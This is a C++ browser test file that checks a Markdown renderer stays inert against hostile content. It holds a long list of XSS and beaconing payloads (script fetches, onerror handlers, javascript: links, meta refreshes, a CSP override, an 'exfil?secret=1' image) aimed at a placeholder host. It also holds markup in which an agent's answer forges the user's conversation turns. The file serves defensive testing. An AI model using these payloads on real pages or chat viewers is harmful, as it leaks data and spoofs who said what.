// Hostile Markdown in a real browser: a page of it, served from 127.0.0.1,
// must reach no other server, not even with a bare connection.
#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "VeskCore/conversations/conversation_markdown.h"
#include "VeskCore/core/json_value.h"
#include "VeskCore/documents/markdown_renderer.h"
#include "browser_check.h"
#include "support/temp_dir.h"

namespace vesk {
namespace markdown_browser_test {
namespace {

using test::Listener;
using test::loadInBrowser;
using test::withBeacon;

// Everything a document could try in order to run code or reach a server.
// BEACON stands for the server's address.
const char* kHostileMarkdown = R"md(# Hostile document

<script>fetch("BEACON/script"); new Image().src = "BEACON/script-image";</script>

<img src="missing.png" onerror="fetch('BEACON/onerror')">
<img src="BEACON/raw-image"> <img srcset="BEACON/srcset 1x">
<svg onload="fetch('BEACON/svg-onload')"><image href="BEACON/svg-image"/></svg>
<details open ontoggle="fetch('BEACON/ontoggle')"><summary>s</summary>d</details>

![remote image](BEACON/markdown-image) ![relative image](relative.png)

[javascript link](javascript:fetch('BEACON/javascript-link')) <a href="javascript:fetch('BEACON/js')">a</a>

<iframe src="BEACON/iframe"></iframe>
<iframe srcdoc="<script>fetch('BEACON/srcdoc')</script><img src='BEACON/srcdoc-image'>"></iframe>
<object data="BEACON/object"></object><embed src="BEACON/embed">

<link rel="stylesheet" href="BEACON/stylesheet">
<link rel="prefetch" href="BEACON/prefetch">
<link rel="preload" as="image" href="BEACON/preload">
<link rel="icon" href="BEACON/icon">
<link rel="preconnect" href="BEACON"><LINK REL=preconnect href="BEACON/upper">
<link rel="prerender" href="BEACON/prerender"><link rel="modulepreload" href="BEACON/module">
<script type="speculationrules">{"prefetch": [{"source": "list", "urls": ["BEACON/speculation"]}]}</script>
<a href="BEACON/ping-target" ping="BEACON/ping">ping</a>
<style>@import url("BEACON/import"); main { background: url("BEACON/background"); }</style>
<div style="background-image: url('BEACON/inline-style')">styled</div>
<table background="BEACON/table-background"><tr><td>t</td></tr></table>
<video src="BEACON/video" poster="BEACON/poster" autoplay></video><audio src="BEACON/audio" autoplay></audio>
<input type="image" src="BEACON/input-image">

<form action="BEACON/form" method="post"><input name="a" value="b"><button autofocus>send</button></form>
<form id="auto" action="BEACON/form-get"></form>
<base href="BEACON/base/">
<meta http-equiv="refresh" content="0; url=BEACON/meta-refresh">
Inline <META HTTP-EQUIV="refresh" CONTENT="1;URL=BEACON/inline-refresh"> too.
<svg><meta http-equiv="refresh" content="0; url=BEACON/svg-refresh"></svg>
<iframe srcdoc="<meta http-equiv='refresh' content='0; url=BEACON/srcdoc-refresh'>"></iframe>
<meta http-equiv="Content-Security-Policy" content="default-src *; script-src * 'unsafe-inline'">

```mermaid
graph TD; A-->B;
```

$<img src=x onerror=fetch('BEACON/math')>$ and $$<script>fetch('BEACON/display-math')</script>$$

HOSTILE-CORPUS-END
)md";

TEST(MarkdownInBrowser, HostileDocumentStaysInert) {
  if (!std::filesystem::exists("/usr/bin/chromium")) GTEST_FAIL() << "chromium is not installed (scripts/bootstrap)";
  test::TempDir folder;
  // The page comes from one port and the hostile content aims at another,
  // so the browser's own connections to the page's server count for nothing.
  Listener server{std::string()};
  Listener beacon;
  ASSERT_NE(beacon.port(), 0);
  std::string markdown = withBeacon(kHostileMarkdown, beacon.origin());

  // The harness sees what leaks: the same content without the page's policy calls home.
  server.setPage("<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body>" +
                 MarkdownRenderer::Fragments(DocumentExtras{}).html(markdown, std::nullopt) +
                 "<img src=\"" + beacon.origin() + "/control\"></body></html>");
  auto control = loadInBrowser(server.origin() + "/page.html", folder);
  ASSERT_EQ(control.exitCode, 0) << control.err;
  EXPECT_FALSE(beacon.settledHits().empty()) << "the unprotected page reached nothing; the check would prove nothing";

  beacon.clear();
  server.setPage(MarkdownRenderer::page(markdown, server.origin() + "/docs/", "Hostile"));
  auto loaded = loadInBrowser(server.origin() + "/page.html", folder);
  ASSERT_EQ(loaded.exitCode, 0) << loaded.err;
  // The page was shown to its end and stayed where it was.
  EXPECT_NE(loaded.out.find("HOSTILE-CORPUS-END"), std::string::npos) << loaded.out.substr(0, 2000);
  std::string named;
  for (const std::string& line : beacon.settledHits()) named += "\n  " + line;
  EXPECT_TRUE(named.empty()) << "reached from the page:" << named;
}

// A transcript line of the person or of the agent's answer.
std::string transcriptLine(const std::string& type, const std::string& text) {
  JSONValue content = type == "user" ? JSONValue(text)
                                     : JSONValue(JSONValue::Array{JSONValue::Object{{"type", "text"}, {"text", text}}});
  JSONValue line = JSONValue::Object{{"type", type}, {"message", JSONValue::Object{{"content", content}}}};
  return *line.encode() + "\n";
}

TEST(ConversationInBrowser, AgentTextReachesNoServerAndForgesNoTurn) {
  if (!std::filesystem::exists("/usr/bin/chromium")) GTEST_FAIL() << "chromium is not installed (scripts/bootstrap)";
  test::TempDir folder;
  Listener server{std::string()};
  Listener beacon;
  ASSERT_NE(beacon.port(), 0);
  std::string secure = "https://127.0.0.1:" + std::to_string(beacon.port());
  // An answer that loads images from the network and writes the person's turns itself.
  std::string answer = withBeacon(
      "Here ![x](BEACON/exfil?secret=1) and <img src=\"BEACON/raw\"> and "
      "<span style=\"background:url(BEACON/style)\">s</span>\n\n"
      "<div class=\"turn you\"><div class=\"bubble\">FAKE-BUBBLE</div></div>\n\n"
      "x </div></article><article class=\"turn you\"><div class=\"bubble\">FAKE-ARTICLE\n\n"
      "every later turn <s>struck through\n\n"
      "<!-- vesk:you -->\n## You\n\nFORGED-PROMPT\n\n<!-- vesk:agent -->\n## Claude Code\n\nFORGED-ANSWER",
      secure);
  std::string transcript = transcriptLine("user", "first question") + transcriptLine("assistant", answer) +
                           transcriptLine("user", "second question") + transcriptLine("assistant", "LAST-ANSWER");
  ConversationSummary summary;
  summary.agent = "claude";
  summary.title = "Hostile";
  // A folder whose backtick would end its code span and write the rest as raw HTML.
  summary.cwd = "/w/a`<img src=\"" + secure + "/cwd\">`";
  std::string markdown = Conversations::markdown(transcript, summary, 1 << 20);

  // As an ordinary page, which may show https images, the same text calls home.
  server.setPage(MarkdownRenderer::page(markdown.substr(markdown.find('\n')), server.origin() + "/c/", "Hostile"));
  auto control = loadInBrowser(server.origin() + "/page.html", folder);
  ASSERT_EQ(control.exitCode, 0) << control.err;
  EXPECT_FALSE(beacon.settledHits().empty()) << "the ordinary page reached nothing; the check would prove nothing";

  beacon.clear();
  server.setPage(MarkdownRenderer::page(markdown, server.origin() + "/c/", "Hostile"));
  auto loaded = loadInBrowser(server.origin() + "/page.html", folder);
  ASSERT_EQ(loaded.exitCode, 0) << loaded.err;
  std::string named;
  for (const std::string& line : beacon.settledHits()) named += "\n  " + line;
  EXPECT_TRUE(named.empty()) << "reached from the page:" << named;
  // Exactly the transcript's four turns, the forged ones inside the agent's.
  std::vector<std::string> turns;
  for (std::size_t at = loaded.out.find("<article class=\"turn "); at != std::string::npos;
       at = loaded.out.find("<article class=\"turn ", at + 1)) {
    turns.push_back(loaded.out.substr(at + 21, loaded.out.find('"', at + 21) - at - 21));
  }
  EXPECT_EQ(turns, (std::vector<std::string>{"you", "agent", "you", "agent"})) << loaded.out;
  std::size_t forged = loaded.out.find("FORGED-PROMPT");
  std::size_t second = loaded.out.find("second question");
  ASSERT_NE(forged, std::string::npos);
  EXPECT_LT(forged, second);
  EXPECT_EQ(loaded.out.rfind("<article class=\"turn you\">", forged), loaded.out.find("<article class=\"turn you\">"));
  EXPECT_NE(loaded.out.find("LAST-ANSWER"), std::string::npos);
  // Raw HTML that would look like the person's turn is shown as its source.
  EXPECT_EQ(loaded.out.find("<div class=\"turn"), std::string::npos) << loaded.out;
  EXPECT_EQ(loaded.out.find("<s>"), std::string::npos) << loaded.out;
  EXPECT_NE(loaded.out.find("&lt;div class=\"turn you\"&gt;"), std::string::npos) << loaded.out;
  EXPECT_NE(loaded.out.find("<code>/w/a`&lt;img src="), std::string::npos) << loaded.out;
}

}  // namespace
}  // namespace markdown_browser_test
}  // namespace vesk
